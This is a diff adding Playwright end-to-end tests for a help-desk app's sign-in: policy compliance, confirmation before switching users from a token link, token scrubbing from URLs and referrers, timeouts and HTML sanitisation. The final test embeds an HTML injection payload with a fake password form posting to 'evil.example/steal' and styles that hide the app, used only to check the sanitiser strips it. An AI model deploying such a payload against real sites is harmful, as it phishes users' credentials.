@@ -1,0 +1,156 @@
+import assert from 'node:assert/strict';
+import type { Page } from 'playwright-core';
+import { RequestTimeLimitMs, signedInAs, test, VisiblePage, type E2EContext } from './harness';
+
+const LoginPage = `${VisiblePage}.page-login`;
+
+/** Collects every content-security-policy violation the page reports, from its first script on. */
+async function watchPolicy(page: Page): Promise<() => Promise<string[]>> {
+  await page.addInitScript(() => {
+    const seen: string[] = [];
+    (window as unknown as { __violations: string[] }).__violations = seen;
+    document.addEventListener('securitypolicyviolation', (e) => seen.push(`${e.violatedDirective} ${e.blockedURI}`));
+  });
+  return () => page.evaluate(() => (window as unknown as { __violations?: string[] }).__violations ?? []);
+}
+
+async function openDistrictStep(ctx: E2EContext): Promise<void> {
+  await ctx.page.goto(`${ctx.baseUrl}#/login`);
+  await ctx.page.locator(LoginPage, { hasText: 'Enter your district address' }).waitFor();
+}
+
+async function continueWith(page: Page, district: string): Promise<void> {
+  await page.locator(`${LoginPage} .login-district-input input`).fill(district);
+  await page.locator('ion-footer .login-continue').click();
+}
+
+test('the app signs in and runs the user\'s own pages under its content security policy with no violation', async (ctx) => {
+  const { page, consoleErrors } = ctx;
+  const violations = await watchPolicy(page);
+  await openDistrictStep(ctx);
+  const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content');
+  assert.match(policy ?? '', /default-src 'self'/);
+  assert.match(policy ?? '', /object-src 'none'/);
+  assert.equal(await page.locator('meta[name="referrer"]').getAttribute('content'), 'no-referrer');
+  await continueWith(page, 'demo');
+  await page.locator(`${LoginPage} .login-username input`).fill('agent');
+  await page.locator(`${LoginPage} .login-password input`).fill('agent-demo-1');
+  await page.locator(`${LoginPage} .login-button`).click();
+  await page.waitForURL(/#\/agent\/dashboard$/);
+  // The user's own pages, each started afresh under the policy.
+  for (const [hash, text] of [
+    ['#/profile', /Alex Rivera/],
+    ['#/settings', /Ticket assigned to me|Notifications are currently not enabled/],
+    ['#/about', /About cvN Mobile/],
+  ] as const) {
+    await page.goto(`${ctx.baseUrl}${hash}`);
+    await page.reload();
+    await page.locator(VisiblePage, { hasText: text }).waitFor();
+  }
+  // A plug-in widget compiles its markup at run time, which the policy allows. The compile runs
+  // from a timer: code evaluated by the test driver itself is exempt from the policy's eval rule.
+  await page.evaluate(() => {
+    const app = (window as unknown as { TesselApp: { $PluginService: { CompileAndAddWidget(c: object, e: HTMLElement, m: string): void } } }).TesselApp;
+    const host = document.createElement('div');
+    host.id = 'plugin-host';
+    document.body.appendChild(host);
+    setTimeout(() => app.$PluginService.CompileAndAddWidget({ Who: 'the plug-in' }, host, '<p class="plugin-line">Hello from {{ Who }}</p>'));
+  });
+  await page.locator('#plugin-host .plugin-line', { hasText: 'Hello from the plug-in' }).waitFor();
+  assert.deepEqual(await violations(), []);
+  assert.deepEqual(consoleErrors.filter((text) => /Content Security Policy|Refused to/i.test(text)), []);
+});
+
+test('a launch link with another user\'s token while signed in asks first; No keeps the session and cleans the address', async (ctx) => {
+  const { page, baseUrl, service } = ctx;
+  await signedInAs(ctx, 'agent');
+  await page.goto(`${baseUrl}#/agent/dashboard`);
+  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
+
+  const { issueToken } = await import('../demo-service/data');
+  const requestor = service.district.users.find((u) => u.Username === 'requestor')!;
+  const token = issueToken(service.district, requestor);
+  const referrers: string[] = [];
+  page.on('request', (request) => {
+    const referer = request.headers()['referer'];
+    if (referer) referrers.push(referer);
+  });
+  await page.goto(`${new URL(baseUrl).origin}/?SiteId=${service.district.site.SiteId}&UserToken=${token}`);
+  const question = page.locator('ion-modal .tessel-dialog-confirm');
+  await question.waitFor();
+  assert.equal(await question.locator('.tessel-dialog-title').innerText(), 'Sign in as Jordan Lee at Demo Unified School District?');
+  assert.ok(!page.url().includes(token), 'the address no longer carries the token');
+  await question.locator('.tessel-dialog-no').click();
+  await page.waitForURL(/#\/agent\/dashboard$/);
+  await page.waitForTimeout(1000);
+  assert.match(page.url(), /#\/agent\/dashboard$/);
+  assert.ok(!page.url().includes('UserToken'));
+  const record = await page.evaluate(() => JSON.parse(localStorage.getItem('SessionCache') ?? 'null'));
+  assert.equal(record?.User?.Username, 'agent');
+  assert.notEqual(record?.UserToken, token);
+  assert.deepEqual(referrers.filter((r) => r.includes(token)), [], 'no request passed the token on in its Referer');
+});
+
+test('a launch link with another user\'s token while signed in: Yes signs that user in', async (ctx) => {
+  const { page, baseUrl, service } = ctx;
+  await signedInAs(ctx, 'agent');
+  await page.goto(`${baseUrl}#/agent/dashboard`);
+  await page.locator('.root-nav-bar ion-title', { hasText: 'Dashboard' }).waitFor();
+  const { issueToken } = await import('../demo-service/data');
+  const token = issueToken(service.district, service.district.users.find((u) => u.Username === 'requestor')!);
+  await page.goto(`${new URL(baseUrl).origin}/?SiteId=${service.district.site.SiteId}&UserToken=${token}`);
+  const question = page.locator('ion-modal .tessel-dialog-confirm');
+  await question.waitFor();
+  await question.locator('.tessel-dialog-yes').click();
+  await page.waitForURL(/#\/requestor\/dashboard$/);
+  const record = await page.evaluate(() => JSON.parse(localStorage.getItem('SessionCache') ?? 'null'));
+  assert.equal(record?.User?.Username, 'requestor');
+});
+
+test('a site look-up that gets no answer ends with "The service did not answer." after the time limit', async (ctx) => {
+  const { page } = ctx;
+  await page.route('**/api/v1.0/sites/**', () => undefined); // never answered
+  await openDistrictStep(ctx);
+  const started = Date.now();
+  await continueWith(page, 'demo');
+  const alert = page.locator(`${LoginPage} .login-alert`, { hasText: 'The service did not answer.' });
+  await alert.waitFor({ timeout: RequestTimeLimitMs + 5000 });
+  assert.ok(Date.now() - started >= RequestTimeLimitMs - 500, 'not before the limit');
+  await page.locator(`${LoginPage} .login-district-input`).waitFor();
+  assert.equal(await page.locator('ion-loading').count(), 0, 'the busy overlay has gone');
+});
+
+test('Cancel in the sign-in\'s busy state goes back to the district step at once', async (ctx) => {
+  const { page } = ctx;
+  await page.route('**/api/v1.0/sites/**', () => undefined); // never answered
+  await openDistrictStep(ctx);
+  await continueWith(page, 'demo');
+  const cancel = page.locator('.loading-cancel-login');
+  await cancel.waitFor();
+  await cancel.click();
+  await page.locator(LoginPage, { hasText: 'Enter your district address' }).waitFor({ timeout: 2000 });
+  await page.waitForFunction(() => document.querySelectorAll('ion-loading, .loading-cancel').length === 0);
+  assert.equal(await page.locator(`${LoginPage} .login-alert`).count(), 0);
+});
+
+test('a setting description from the service cannot draw a sign-in box or restyle the app', async (ctx) => {
+  const { page, baseUrl, context } = ctx;
+  await context.grantPermissions(['notifications'], { origin: new URL(baseUrl).origin });
+  const payload =
+    'Assigned to you <form action="https://evil.example/steal"><input name="password" type="password"><button>Sign in</button></form>' +
+    'x<style>ion-app{display:none}</style><span style="position:fixed;inset:0;background:white">cover</span>';
+  await page.route('**/api/v1.0/settings/**', async (route) => {
+    // The test's own network stack does not resolve *.localhost: the same service by its address.
+    const response = await route.fetch({ url: route.request().url().replace('//demo.localhost:', '//127.0.0.1:') });
+    const text = await response.text();
+    await route.fulfill({ response, body: text.replace('A ticket is assigned to you or your team.', payload.replace(/"/g, '\\"')) });
+  });
+  await signedInAs(ctx, 'agent');
+  await page.goto(`${baseUrl}#/settings`);
+  const row = page.locator(`${VisiblePage} .settings-row[data-setting="Notification.Ticket.Assigned"]`);
+  await row.locator('.settings-row-description', { hasText: 'Assigned to you' }).waitFor();
+  const description = row.locator('.settings-row-description');
+  assert.equal(await description.locator('form, input, button, style, [style]').count(), 0, await description.innerHTML());
+  assert.notEqual(await page.locator('ion-app').evaluate((app) => getComputedStyle(app).display), 'none');
+  assert.equal(await page.locator('style').evaluateAll((styles) => styles.some((s) => s.textContent?.includes('ion-app{display:none}'))), false);
+});
